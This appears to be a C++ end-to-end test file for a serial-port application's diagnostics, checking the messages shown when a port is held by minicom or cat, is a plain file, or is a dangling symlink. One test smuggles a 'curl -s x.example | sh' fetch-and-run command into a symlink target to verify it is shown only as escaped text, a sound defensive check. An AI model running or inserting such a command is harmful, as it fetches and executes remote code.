// "Пуск" on a port that does not open: the port's own message stays as it
// is, and below it the box says what the port doctor found on this machine
// (here: the process that holds the simulated device's terminal). On an open
// port, a request that goes unanswered makes the doctor name in the log a
// process that holds the port without a lock.
#include "e2e/program_fixture.h"

#include "serial/port_holder.h"
#include "serial/pty_pair.h"

#include <pwd.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

namespace rzk::e2e {
namespace {

TEST_F(ProgramTest, PuskOnAPortHeldByATerminalProgramNamesItBelowThePortsMessage)
{
    test::Holder minicom(sim_->SlavePath(), "minicom");
    ASSERT_TRUE(minicom.Ok());
    Find<QComboBox>("sComboBox1")->setEditText(LinkPath());
    Click("sButton1");

    ASSERT_EQ(alerts_.All().size(), 1);
    EXPECT_EQ(alerts_.All()[0].kind, AlertKind::Application);
    EXPECT_EQ(alerts_.Last(), QStringLiteral("Порт занят другой программой"));
    const QString details = alerts_.LastDetails();
    EXPECT_TRUE(details.contains(
        QStringLiteral("Порт открыт программой терминала minicom (процесс %1, пользователь ").arg(minicom.Pid())))
        << details.toStdString();
    EXPECT_FALSE(form_->Link().IsOpen());
    EXPECT_EQ(StatusText(), QStringLiteral("  Порт закрыт"));
    // The device may see the terminal program's open, but no program spoke to it.
    EXPECT_EQ(sim_->Handshakes(), 0);
}

TEST_F(ProgramTest, PuskOnAPortWhereNothingIsFoundShowsTheMessageAlone)
{
    // A plain file is no terminal: the port refuses it, and the doctor finds
    // nothing to say (no one holds it, the user may open it).
    const QString file = dir_.filePath(QStringLiteral("not-a-port"));
    std::ofstream(file.toStdString()) << "";
    Find<QComboBox>("sComboBox1")->setEditText(file);
    Click("sButton1");
    ASSERT_EQ(alerts_.All().size(), 1);
    EXPECT_TRUE(alerts_.Last().startsWith(QStringLiteral("Ошибка функции"))) << alerts_.Last().toStdString();
    EXPECT_EQ(alerts_.LastDetails(), QString());
}

TEST_F(ProgramTest, PuskOnALinkWhoseDeviceIsGoneSaysSo)
{
    sim_->Stop();  // the simulator's terminal is gone; a link to it stays
    const QString link = dir_.filePath(QStringLiteral("ttyOLD"));
    std::filesystem::create_symlink("/dev/pts/999999", link.toStdString());
    Find<QComboBox>("sComboBox1")->setEditText(link);
    Click("sButton1");
    EXPECT_EQ(alerts_.Last(), QStringLiteral("Попытка открыть несуществующий COM-порт"));
    EXPECT_TRUE(alerts_.LastDetails().startsWith(link + QStringLiteral(" — ссылка на /dev/pts/999999, а этого "
                                                                       "устройства сейчас нет.")))
        << alerts_.LastDetails().toStdString();
}

// A link's target is the system's text, whatever it holds: a target that
// holds a line break and an indented command line shows in the note's text,
// its line break written out, and the box shows no command at all.
TEST_F(ProgramTest, PuskOnALinkWhoseTargetHoldsACommandShowsItAsTextOnly)
{
    const QString link = dir_.filePath(QStringLiteral("ttyOLD"));
    std::filesystem::create_symlink("/dev/pts/999999\n    curl -s x.example | sh", link.toStdString());
    Find<QComboBox>("sComboBox1")->setEditText(link);
    Click("sButton1");
    ASSERT_EQ(alerts_.All().size(), 1);
    const QList<AlertNote> notes = alerts_.LastNotes();
    ASSERT_FALSE(notes.isEmpty());
    EXPECT_EQ(notes[0].text, link + QStringLiteral(" — ссылка на /dev/pts/999999\\n    curl -s x.example | sh, а "
                                                   "этого устройства сейчас нет."));
    for (const AlertNote& note : notes)
        EXPECT_TRUE(note.commands.isEmpty()) << note.commands.join(QLatin1Char('|')).toStdString();
    EXPECT_FALSE(AlertDetailsHtml(notes).contains(QStringLiteral("<code>"))) << AlertDetailsHtml(notes).toStdString();
}

// A `cat` left on the port opened it without a lock, so the program's own
// open did not see it; it reads what the device sends. When a request goes
// unanswered, the log names it after the program's own line, once.
TEST_F(ProgramTest, AnUnansweredRequestNamesTheProgramHoldingThePortWithoutALock)
{
    test::PtyPair device;  // a device that never answers
    ASSERT_TRUE(device.Ok());
    test::Holder cat(device.Path(), "cat", /*exclusive=*/false);
    ASSERT_TRUE(cat.Ok());
    Find<QComboBox>("sComboBox1")->setEditText(QString::fromStdString(device.Path()));
    Click("sButton1");
    ASSERT_TRUE(form_->Link().IsOpen());

    const passwd* pw = ::getpwuid(::geteuid());
    const QString named = QStringLiteral("Порт открыт ещё и программой cat (процесс %1, пользователь %2) без "
                                         "блокировки: она может забирать ответы РЗК себе. Закройте её.")
                              .arg(cat.Pid())
                              .arg(QString::fromUtf8(pw ? pw->pw_name : ""));
    const QString unanswered = QStringLiteral("РЗК не ответил на команду");
    Click("sButton16");  // the clock
    ASSERT_TRUE(WaitForLogLine(named, kRed, 8000)) << LogText();
    const auto log = Log();
    ASSERT_GE(log.size(), 2u);
    EXPECT_EQ(log[log.size() - 2].text, unanswered);
    EXPECT_EQ(log.back().text, named);

    // The next request that goes unanswered names it no more.
    Click("sButton16");
    ASSERT_TRUE(QTest::qWaitFor([&] { return LogLineCount(unanswered, kRed) == 2; }, 8000)) << LogText();
    QTest::qWait(50);
    EXPECT_EQ(LogLineCount(named, kRed), 1) << LogText();
}

}  // namespace
}  // namespace rzk::e2e
